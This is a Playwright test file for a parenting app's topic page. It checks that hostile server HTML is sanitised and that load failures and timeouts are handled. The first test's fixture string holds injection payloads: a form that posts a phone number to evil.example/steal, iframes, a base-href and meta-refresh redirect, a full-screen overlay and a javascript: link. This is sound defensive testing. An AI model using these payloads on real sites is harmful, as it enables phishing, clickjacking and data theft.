// Server HTML in a real browser: a topic whose text carries forms, controls, frames, styles and
// links. What a parent sees is its text, pictures and links; nothing in it can post what was
// typed elsewhere, cover the app, or navigate the app's own frame.
import type { Page } from '@playwright/test';
import { test, expect, requestsTo } from './fixtures';
import { openPastSplash, routes } from './shell';

/**
 * The demo home page lists this title, and the tests tap it there to open the topic. The scripted
 * reply repeats it.
 */
const TOPIC = '孩子几岁开始学乐器比较合适？';
const home = (page: Page) => page.locator('[data-tab="0"]');
const text = (page: Page) => page.locator('.interact-detail__text');

/**
 * The inline tags split the first sentence, so the test can check that its words still join up.
 * Every address on evil.example stands for a request that must not go out, while the one on
 * example.com is a link that must keep working.
 */
const HOSTILE =
  '<p id="root" class="navigator__page">先说<b>结论</b>：看<i>兴趣</i>。</p>' +
  '<img src="http://127.0.0.1:8787/static/images/cover/course2.png" alt="琴房" style="position:fixed;inset:0">' +
  '<form action="https://evil.example/steal" method="post"><p>留下电话领资料</p><input name="phone" value="13812345678"><textarea name="t">x</textarea>' +
  '<select name="s"><option>甲</option></select><button type="submit">提交</button><input type="submit" value="发送"></form>' +
  '<button formaction="https://evil.example/b">领取</button>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">整页遮罩</div>' +
  '<iframe src="https://evil.example/frame"></iframe><frameset><frame src="https://evil.example/f"></frameset>' +
  '<object data="https://evil.example/o"></object><embed src="https://evil.example/e">' +
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/meta">' +
  '<a href="https://example.com/guide" target="_top">选课指南</a> <a href="javascript:window.__pwned=1">坏链接</a>' +
  '<svg><a href="https://evil.example/svg"><text y="20">图形链接</text></a></svg>';

test('a hostile topic text keeps its words, picture and links, and nothing else', async ({ page, api }) => {
  const outside: string[] = [];
  // Set before the app opens, so the first request is caught too. Matching requests are noted and
  // answered here, which keeps the test off the network; the list has to be empty at the end.
  await page.route('https://evil.example/**', (r) => {
    outside.push(r.request().url());
    return r.fulfill({ status: 200, contentType: 'text/html', body: '<h1>外部</h1>' });
  });
  await page.route('https://example.com/**', (r) => r.fulfill({ status: 200, contentType: 'text/html', body: '<h1>外部页面</h1>' }));
  // One reply only, and scripted before the app opens so that it is waiting when the topic asks
  // for its detail.
  api.script({
    path: 'api/interact/detail',
    times: 1,
    body: {
      resultCode: 100,
      resultText: 'Success',
      data: { interactId: 81, url: 'http://127.0.0.1:8787/static/images/cover/course1.png', title: TOPIC, content: HOSTILE, commentCount: 4, viewCount: 2380 },
    },
  });
  await openPastSplash(page);
  // openPastSplash leaves the clock paused; from here the page's own timers run by themselves.
  await page.clock.resume();
  await home(page).getByText(TOPIC).first().click();
  await expect(text(page)).toContainText('先说结论：看兴趣。');
  await expect(text(page)).toContainText('整页遮罩');
  await expect(text(page).locator('img[alt="琴房"]')).toBeVisible();

  // No control, frame, style or class survived.
  await expect(text(page).locator('form, input, textarea, select, option, button, iframe, frame, frameset, object, embed, base, meta, svg')).toHaveCount(0);
  // The locator looks inside the text element, so that element's own class does not count. The
  // attributes sent on the paragraph, the picture, the cover and the link must all be gone.
  await expect(text(page).locator('[style], [class], [id], [target]')).toHaveCount(0);
  await expect(text(page)).not.toContainText('提交');
  await page.screenshot({ path: '/tmp/i11-hostile.png' });

  // The would-be cover lies in the text's flow: the back arrow and the comment box stay usable.
  const cover = text(page).getByText('整页遮罩');
  // The cover was sent as position fixed with inset 0. Without its style attribute it falls back
  // to the browser's default, static.
  expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static');
  await page.getByRole('textbox', { name: '评论' }).fill('好的');
  await expect(page.getByRole('textbox', { name: '评论' })).toHaveValue('好的');

  // A link that is no web address does nothing; a web link opens the in-app web page.
  await text(page).getByText('坏链接').click();
  // Nothing happening gives no event to wait for, so a short real wait gives the link time to act
  // before the check.
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
  await text(page).getByText('选课指南').click();
  await expect(page.locator('.webview-page').getByRole('heading', { name: '选课指南' })).toBeVisible();
  // The heading above is the link's own text, not the answered page's "外部页面", and the frame takes
  // the link's address unchanged.
  await expect(page.locator('.webview-page iframe')).toHaveAttribute('src', 'https://example.com/guide');
  // The app's own frame never left the app.
  expect(new URL(page.url()).hostname).toBe('127.0.0.1');
  // page.url() is the address of the top frame, so the web page's iframe does not affect it.
  expect(page.url()).not.toContain('example');
  expect(outside).toEqual([]);
  // The last button in the document belongs to the page on top. The first tap closes the web page
  // and leaves the topic, whose route has no name (null); the second closes the topic.
  await page.getByRole('button', { name: '返回' }).last().click();
  await expect.poll(() => routes(page)).toEqual(['index', null]);
  await page.getByRole('button', { name: '返回' }).last().click();
  await expect.poll(() => routes(page)).toEqual(['index']);
});

test.describe('the topic page when its loads fail', () => {
  test('a topic that does not load says so; "重新加载" brings it, the comments stay', async ({ page, api }) => {
    // Only the first detail request fails; the comments are not scripted, so they show that the
    // two loads are independent.
    api.script({ path: 'api/interact/detail', status: 500, times: 1 });
    await openPastSplash(page);
    await page.clock.resume();
    await home(page).getByText(TOPIC).first().click();
    const failed = page.locator('.interact-detail .load-failed');
    await expect(failed).toContainText('加载失败');
    await expect(page.locator('.interact-comment')).toHaveCount(4);
    await page.screenshot({ path: '/tmp/i11-topic-failed.png' });
    await failed.getByRole('button', { name: '重新加载' }).click();
    await expect(page.locator('.interact-detail__title')).toHaveText(TOPIC);
    await expect(failed).toHaveCount(0);
    // The second detail request is the retry. One comment request means that the retry repeats
    // only the load that failed.
    expect(requestsTo(api, 'api/interact/detail')).toHaveLength(2);
    expect(requestsTo(api, 'api/interact/comment/list')).toHaveLength(1);
  });

  test('comments that time out: "请求超时", the topic shown, the comments offered again', async ({ page, api }) => {
    api.script({ path: 'api/interact/comment/list', hang: true, times: 1 });
    await openPastSplash(page);
    await home(page).getByText(TOPIC).first().click();
    // The clock stands still: the page's first loads wait for its first frame.
    await expect(page.locator('.interact-detail__title')).toBeAttached();
    // Twenty milliseconds are enough for one frame at 60 per second, which lets the first loads
    // start.
    await page.clock.runFor(20);
    await expect(page.locator('.interact-detail__title')).toHaveText(TOPIC);
    // The request has to be out before the clock jumps, or its timeout would start counting only
    // after the jump.
    await expect.poll(() => requestsTo(api, 'api/interact/comment/list').length).toBe(1);
    // The toast is checked while the clock stands still again, so it cannot run out before the
    // check; the clock resumes only afterwards.
    await page.clock.runFor(30_100);
    await expect(page.locator('.adm-toast-main').filter({ hasText: '请求超时' })).toBeVisible();
    const failed = page.locator('.interact-detail .load-failed');
    await expect(failed).toContainText('加载失败');
    await page.clock.resume();
    await failed.getByRole('button', { name: '重新加载' }).click();
    await expect(page.locator('.interact-comment')).toHaveCount(4);
    await expect(failed).toHaveCount(0);
  });
});
